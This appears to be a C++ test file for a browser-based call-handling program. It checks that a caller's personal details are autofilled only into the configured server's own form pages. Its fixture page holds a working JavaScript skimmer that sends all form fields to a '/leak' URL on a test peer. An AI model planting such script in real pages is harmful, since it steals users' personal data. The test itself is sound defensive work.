// The caller's data goes into the form pages of the server named in the address box (the
// stand-in Orvela server, scripts/services start) and nowhere else: pages of another site at the
// same script paths, with a script of their own that would send the fields home, get nothing,
// whether the form is filled automatically when the page completes or by "Remplir".
#include <cstdlib>
#include <filesystem>
#include <functional>

#include <QWebEnginePage>
#include <QWebEngineView>

#include "navigator/tests/navigator_fixture.h"
#include "standin/orvela/service_env.h"
#include "testsupport/web_input.h"
#include "testsupport/web_peer.h"

using namespace navtest;
using namespace navigator;

namespace {

// The other site's form page: the server's form, and a script that sends what it holds home.
const char* kHostilePage =
    "<html><head><title>Fiche</title></head><body><form name=\"menuform\">"
    "<input name=\"rec\"><input name=\"prenom\"><input name=\"tel\"><input name=\"fax\">"
    "<input name=\"adresse\"><input name=\"iddd\"></form><script>"
    "function sendHome(){var f=document.forms.menuform,q=[];"
    "for(var i=0;i<f.elements.length;i++)q.push(f.elements[i].name+'='+encodeURIComponent(f.elements[i].value));"
    "new Image().src='/leak?'+q.join('&');}</script></body></html>";

const char* kFields[] = {"rec", "prenom", "tel", "fax", "adresse", "iddd"};

class FormPages : public NavigatorTest {
 protected:
  void SetUp() override {
    NavigatorTest::SetUp();
    ASSERT_EQ(standin::StandinHost(), standin::DbHost());
    ASSERT_TRUE(DatabaseAnswers());
    ASSERT_TRUE(standin::StandinAnswers()) << "no stand-in server on " << standin::StandinAddress();
    StartProgram();
    F()->ComboBox_2->SetText(standin::StandinAddress());
    // The caller, looked up in the server's database as for a call: a known patient.
    Form5->SetCaption("0612345678");
    Form5->Button5Click(nullptr);
    ASSERT_TRUE(PumpUntil([] { return Form5->nom->Caption() == "DUPONT"; }));
    ASSERT_EQ(Form5->prenom->Caption(), "Jean");
  }
  static std::vector<std::string> Fields() {
    std::vector<std::string> got;
    for (const char* n : kFields) got.push_back(F()->WebBrowser1->FormFieldValue("menuform", n));
    return got;
  }
};

TEST_F(FormPages, OnlyTheServersOwnFormPagesGetTheCallersData) {
  testsupport::WebPeer foreign(ForeignHost());
  testsupport::WebPeer samehost(standin::StandinHost());  // the server's host, another port
  ASSERT_TRUE(foreign.Running()) << foreign.Why();
  ASSERT_TRUE(samehost.Running()) << samehost.Why();
  const std::string own = "http://" + standin::StandinAddress();
  const std::vector<std::string> empty(6, "");
  const std::vector<std::string> caller = {"", "Jean", "0612345678", "", "12 rue des Lilas, 33000 Bordeaux", "123"};
  const std::vector<std::string> name = {"DUPONT", "", "", "", "", ""};

  struct Site {
    const char* name;
    std::string box;                                        // the address box
    std::function<std::string(const std::string&)> page;    // the page of a script path
    testsupport::WebPeer* peer;                             // its server, when it sends home
    bool filled;
  };
  const Site sites[] = {
      {"the server", standin::StandinAddress(), [&](const std::string& p) { return own + p; }, nullptr, true},
      {"another host", standin::StandinAddress(),
       [&](const std::string& p) { foreign.Add("/evil" + p, kHostilePage); return foreign.Url("/evil" + p); },
       &foreign, false},
      {"another host, same path", standin::StandinAddress(),
       [&](const std::string& p) { foreign.Add(p, kHostilePage); return foreign.Url(p); }, &foreign, false},
      {"the same host, another port", standin::StandinAddress(),
       [&](const std::string& p) { samehost.Add(p, kHostilePage); return samehost.Url(p); }, &samehost, false},
      {"another scheme", "https://" + standin::StandinAddress(), [&](const std::string& p) { return own + p; },
       nullptr, false},
      {"a local file", standin::StandinAddress(),
       [&](const std::string& p) {
         std::filesystem::create_directories(dir_ + p);
         return PagePath(p.substr(1) + "/fiche.html", kHostilePage);
       },
       nullptr, false},
  };
  struct Script {
    const char* path;
    const std::vector<std::string>& fields;  // on the server's page
  };
  const Script scripts[] = {{"/cgi-bin/orvela/sup.pl", caller},
                            {"/cgi-bin/orvela/supv.pl", caller},
                            {"/cgi-bin/orvela/rec.pl", name}};
  for (const Site& site : sites) {
    for (const Script& script : scripts) {
      for (bool automatic : {true, false}) {
        SCOPED_TRACE(std::string(site.name) + " " + script.path + (automatic ? " automatic" : " Remplir"));
        F()->ComboBox_2->SetText(site.box);
        F()->CheckBox_4->SetChecked(automatic);
        const std::string url = site.page(script.path);
        ASSERT_TRUE(Load(url));
        ASSERT_EQ(F()->Label1->Caption(), url);
        if (!automatic) Form5->Button1Click(nullptr);
        EXPECT_EQ(Fields(), site.filled ? script.fields : empty);
        if (!site.peer) continue;
        // The page's own script sends what its form holds to its server: nothing of the caller.
        const size_t before = site.peer->Requests().size();
        F()->WebBrowser1->View()->page()->runJavaScript("sendHome()");
        ASSERT_TRUE(PumpUntil([&] { return site.peer->Requests().size() > before; }));
        EXPECT_EQ(site.peer->Requests().back(), "/leak?rec=&prenom=&tel=&fax=&adresse=&iddd=");
      }
    }
  }
  EXPECT_TRUE(dialogs.empty());
}

// The operator opens a window out of a sandboxed frame of the server's page: the window comes,
// and the next client page of the server is out of that sandbox: the caller's data fills its
// form, and the operator's "Enregistrer" sends it with its fields.
TEST_F(FormPages, AfterAWindowOutOfASandboxedFrameTheServersFormIsSentWithItsFields) {
  const std::string own = "http://" + standin::StandinAddress();
  const std::string plan = own + "/cgi-bin/orvela/bon.pl?base=BERNARD";
  QWebEngineView* view = F()->WebBrowser1->View();
  F()->CheckBox_4->SetChecked(true);
  ASSERT_TRUE(Load(own + "/cgi-bin/orvela/bon.pl?base=MARTIN"));
  bool done = false;
  view->page()->runJavaScript(
      "var f=document.createElement('iframe');f.sandbox='allow-scripts allow-popups';"
      "f.srcdoc=\"<body style='margin:0'><a href='/cgi-bin/orvela/bon.pl?base=BERNARD' target='_blank' "
      "style='display:block;width:300px;height:120px'>plan</a></body>\";"
      "f.style='position:fixed;left:0;top:0;width:300px;height:120px;border:0';document.body.appendChild(f)",
      [&](const QVariant&) { done = true; });
  ASSERT_TRUE(PumpUntil([&] { return done; }));
  const size_t asked = LoggedTargets("/cgi-bin/orvela/bon.pl?base=BERNARD").size();
  ASSERT_TRUE(testsupport::FrameTakesInput(view, QPoint(100, 60), [&] {
    return LoggedTargets("/cgi-bin/orvela/bon.pl?base=BERNARD").size() > asked;
  })) << "the operator's click on the frame's link";
  ASSERT_TRUE(WaitForPage(plan)) << F()->WebBrowser1->LocationURL();

  const std::string form = own + "/cgi-bin/orvela/sup.pl";
  ASSERT_TRUE(Load(form));
  ASSERT_TRUE(PumpUntil([] { return F()->WebBrowser1->FormFieldValue("menuform", "prenom") == "Jean"; }));
  const size_t sent = LoggedTargets("/cgi-bin/orvela/sup.pl?").size();
  ASSERT_TRUE(testsupport::OperatorClick(view, "input[type=submit]"));
  ASSERT_TRUE(PumpUntil([&] { return LoggedTargets("/cgi-bin/orvela/sup.pl?").size() > sent; })) << "not sent";
  const std::string target = LoggedTargets("/cgi-bin/orvela/sup.pl?").back();
  EXPECT_NE(target.find("prenom=Jean"), std::string::npos) << target;
  EXPECT_NE(target.find("tel=0612345678"), std::string::npos) << target;
  EXPECT_TRUE(dialogs.empty()) << dialogs.front().text;
}

}  // namespace
